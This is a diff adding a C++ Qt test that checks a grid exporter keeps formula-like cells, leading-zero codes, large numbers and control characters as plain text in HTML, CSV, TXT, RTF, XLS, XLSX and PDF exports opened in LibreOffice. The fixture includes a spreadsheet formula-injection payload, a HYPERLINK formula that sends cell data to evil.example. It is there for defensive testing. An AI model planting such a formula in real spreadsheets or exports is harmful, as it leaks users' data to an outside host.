@@ -124,6 +124,49 @@ QVector<Row> expectedTexts()
     };
 }
 
+// Cells a spreadsheet must not take for what they are not: texts it would run as formulas, codes
+// with leading zeros, account numbers beyond 2^53 (DECIMAL(20,0)) and decimals of more than 15
+// digits, control characters.
+const QString UnsafeSql = QStringLiteral(
+    "SELECT '=1+1' AS TXT, CAST(-1234.5 AS DOUBLE) AS PAY_SUM, CAST(9007199254740993 AS DECIMAL(20,0)) AS ACC, "
+    "CAST(123456789012345678.91 AS DECIMAL(20,2)) AS REST "
+    "UNION ALL SELECT '=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")', -1, 9007199254740994, 0.5 "
+    "UNION ALL SELECT '+1', -2, 9007199254740995, NULL "
+    "UNION ALL SELECT '-1+2', -3, 9007199254740996, NULL "
+    "UNION ALL SELECT '@SUM(1)', -4, 9007199254740997, NULL "
+    "UNION ALL SELECT CONCAT(CHAR(9 USING utf8mb4), '=1'), -5, 9007199254740998, NULL "
+    "UNION ALL SELECT CONCAT(CHAR(13 USING utf8mb4), '=1'), -6, 29243348510000000001, NULL "
+    "UNION ALL SELECT '000123', -7, 123456789012, NULL "
+    "UNION ALL SELECT CONCAT('a', CHAR(0 USING utf8mb4), 'b', CHAR(1 USING utf8mb4), 'c'), -8, 42, NULL");
+const int UnsafeRows = 9;
+const QStringList UnsafeTexts = {"=1+1", "=HYPERLINK(\"http://evil.example/?d=\"&A1;\"x\")", "+1", "-1+2", "@SUM(1)",
+                                 "\t=1", "\r=1", "000123", QStringLiteral(u"a\uFFFDb\uFFFDc")};
+
+QVector<GridColumnDef> unsafeColumns()
+{
+    return {column("TXT", "Текст", 360), column("PAY_SUM", "Сумма", 90, "### ### ##0.00"), column("ACC", "Счет", 160),
+            column("REST", "Остаток", 160)};
+}
+
+// How a file keeps the text of row `row`, as read back by `reader`: white space collapses in HTML,
+// the text file turns tabs and line breaks into blanks, CSV marks the formula-like texts (the
+// first seven) with an apostrophe; LibreOffice keeps it.
+QString storedText(int row, const QString &reader)
+{
+    const QString &text = UnsafeTexts[row];
+    if (reader == QLatin1String("htmlvalues") || reader == QLatin1String("calc-htm") || reader == QLatin1String("writer-rtf"))
+        return text.simplified();
+    if (reader == QLatin1String("txt") || reader == QLatin1String("calc-txt"))
+        return QString(text).replace(QLatin1Char('\t'), QLatin1Char(' ')).replace(QLatin1Char('\r'), QLatin1Char(' '));
+    if (reader == QLatin1String("calc-xls")) // LibreOffice reads a carriage return in a text as a line feed
+        return QString(text).replace(QLatin1Char('\r'), QLatin1Char('\n'));
+    if (reader == QLatin1String("csvraw") || reader == QLatin1String("calc-csv")) {
+        const QString marked = row < 7 ? QLatin1Char('\'') + text : text;
+        return reader == QLatin1String("csvraw") ? marked : QString(marked).replace(QLatin1Char('\r'), QLatin1Char('\n'));
+    }
+    return text;
+}
+
 bool sameCell(const QVariant &actual, const QVariant &expected)
 {
     if (expected.isNull() || (expected.typeId() == QMetaType::QString && expected.toString().isEmpty()))
@@ -170,6 +213,8 @@ private slots:
     void pdfReadBack();
     void htmlAndRtfOpenInLibreOffice();
     void xlsOpensInLibreOffice();
+    void formulaTextStaysText_data();
+    void formulaTextStaysText();
     void sheetsOnePerGrid_data();
     void sheetsOnePerGrid();
     void largeXlsSplitsAndReadsBack();
@@ -179,10 +224,16 @@ private slots:
 
 private:
     QString write(const QString &name, const GridSource &source);
+    QString unsafeFile(const QString &suffix);
+    QJsonObject unsafeOpened(const QString &suffix);
+    static void addUnsafeFormats();
 
     Connection m_connection;
     std::unique_ptr<DataSet> m_data;
     std::unique_ptr<DataSetGridSource> m_source;
+    std::unique_ptr<DataSet> m_unsafeData;
+    std::unique_ptr<DataSetGridSource> m_unsafe;
+    QHash<QString, QJsonObject> m_opened; // per suffix: the unsafe grid as LibreOffice opened it
     QTemporaryDir m_dir;
 };
 
@@ -194,6 +245,11 @@ void TestGridExport::initTestCase()
     m_data->open();
     QCOMPARE(m_data->rowCount(), 4);
     m_source = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhExport"), *m_data, fixtureColumns());
+    m_unsafeData = std::make_unique<DataSet>(&m_connection, QStringLiteral("DataSetUnsafe"));
+    m_unsafeData->setCommandText(UnsafeSql);
+    m_unsafeData->open();
+    QCOMPARE(m_unsafeData->rowCount(), UnsafeRows);
+    m_unsafe = std::make_unique<DataSetGridSource>(QStringLiteral("DBGridEhUnsafe"), *m_unsafeData, unsafeColumns());
     QVERIFY(m_dir.isValid());
     if (qEnvironmentVariableIsSet("QUILLARY_KEEP_EXPORTS")) { // to look at the files
         m_dir.setAutoRemove(false);
@@ -378,6 +434,106 @@ void TestGridExport::xlsOpensInLibreOffice()
     QCOMPARE(sheets.size(), 1);
     compareRows(sheets[0].toObject()["rows"].toArray(), expectedValues());
     QVERIFY(sheets[0].toObject()["bold"].toBool());
+}
+
+QString TestGridExport::unsafeFile(const QString &suffix)
+{
+    const QString path = m_dir.filePath(QStringLiteral("unsafe-%1.%1").arg(suffix));
+    return QFile::exists(path) ? path : write(QFileInfo(path).fileName(), *m_unsafe);
+}
+
+// The unsafe grid's file opened by LibreOffice as a user opens it (the CSV in a Russian locale,
+// the text file imported with its columns as text as README advises, the RTF document in
+// Writer), saved and read back.
+QJsonObject TestGridExport::unsafeOpened(const QString &suffix)
+{
+    if (m_opened.contains(suffix))
+        return m_opened.value(suffix);
+    const QString path = unsafeFile(suffix);
+    const QString out = m_dir.filePath(QStringLiteral("opened-") + suffix);
+    if (path.isEmpty() || !QDir().mkpath(out))
+        return {};
+    QString filter;
+    if (suffix == QLatin1String("htm"))
+        filter = QStringLiteral("HTML (StarCalc)");
+    else if (suffix == QLatin1String("csv"))
+        filter = QStringLiteral("Text - txt - csv (StarCalc):59,34,76,1,,1049");
+    else if (suffix == QLatin1String("txt"))
+        filter = QStringLiteral("Text - txt - csv (StarCalc):9,34,76,1,1/2/2/2/3/2/4/2");
+    const bool rtf = suffix == QLatin1String("rtf");
+    if (!ExportReaders::convert({path}, rtf ? QStringLiteral("html:HTML (StarWriter)") : QStringLiteral("xlsx"), out, filter))
+        return {};
+    const QString name = QFileInfo(path).completeBaseName() + (rtf ? QStringLiteral(".html") : QStringLiteral(".xlsx"));
+    const QJsonArray sheets = ExportReaders::read(rtf ? QStringLiteral("html") : QStringLiteral("xlsx"), out + QLatin1Char('/') + name);
+    const QJsonObject sheet = sheets.isEmpty() ? QJsonObject() : sheets[0].toObject();
+    m_opened.insert(suffix, sheet);
+    return sheet;
+}
+
+// Per suffix: the reader of the file itself (none for RTF) and the reader of it as LibreOffice
+// opened it.
+void TestGridExport::addUnsafeFormats()
+{
+    QTest::addColumn<QString>("suffix");
+    QTest::addColumn<QString>("direct");
+    QTest::addColumn<QString>("opened");
+    QTest::newRow("htm") << "htm" << "htmlvalues" << "calc-htm";
+    QTest::newRow("txt") << "txt" << "txt" << "calc-txt";
+    QTest::newRow("csv") << "csv" << "csvraw" << "calc-csv";
+    QTest::newRow("rtf") << "rtf" << "" << "writer-rtf";
+    QTest::newRow("xls") << "xls" << "xls" << "calc-xls";
+    QTest::newRow("xlsx") << "xlsx" << "xlsx" << "calc-xlsx";
+    QTest::newRow("pdf") << "pdf" << "" << "";
+}
+
+void TestGridExport::formulaTextStaysText_data()
+{
+    addUnsafeFormats();
+}
+
+void TestGridExport::formulaTextStaysText()
+{
+    QFETCH(QString, suffix);
+    QFETCH(QString, direct);
+    QFETCH(QString, opened);
+    const QString path = unsafeFile(suffix);
+    QVERIFY(!path.isEmpty());
+    if (suffix == QLatin1String("pdf")) {
+        const QString text = squeezed(pdfText(path));
+        for (int r : {0, 1, 2, 3, 4, 7})
+            QVERIFY2(text.contains(UnsafeTexts[r]), qPrintable(UnsafeTexts[r]));
+        return;
+    }
+    // The amounts stay numbers wherever the format has numbers: -1234.5 is not a text "-1234.5".
+    const bool numbers = direct != QLatin1String("txt") && opened != QLatin1String("writer-rtf")
+                         && opened != QLatin1String("calc-txt");
+    auto check = [&](const QJsonObject &sheet, const QString &reader) {
+        const QJsonArray rows = sheet["rows"].toArray();
+        QCOMPARE(rows.size(), 1 + UnsafeRows);
+        QCOMPARE(sheet["formulas"].toArray(), QJsonArray());
+        for (int r = 0; r < 8; ++r) {
+            if (r == 7 && reader == QLatin1String("calc-csv"))
+                continue; // CSV cannot type a code as text: README says to import such a file with text columns
+            const QVariant cell = rows[1 + r].toArray()[0].toVariant();
+            QVERIFY2(sameCell(cell, storedText(r, reader)),
+                     qPrintable(QStringLiteral("%1 row %2: %3").arg(reader).arg(r).arg(cell.toString())));
+        }
+        const QVariant amount = rows[1].toArray()[1].toVariant();
+        if (numbers && reader != QLatin1String("csvraw"))
+            QVERIFY2(sameCell(amount, -1234.5), qPrintable(reader));
+        else
+            QVERIFY2(sameCell(amount, reader == QLatin1String("csvraw") ? "-1234,50" : "-1 234.50"), qPrintable(reader));
+    };
+    if (!direct.isEmpty()) {
+        const QJsonArray sheets = ExportReaders::read(direct, path);
+        QCOMPARE(sheets.size(), 1);
+        check(sheets[0].toObject(), direct);
+        if (QTest::currentTestFailed())
+            return;
+    }
+    const QJsonObject sheet = unsafeOpened(suffix);
+    QVERIFY(!sheet.isEmpty());
+    check(sheet, opened);
 }
 
 void TestGridExport::sheetsOnePerGrid_data()
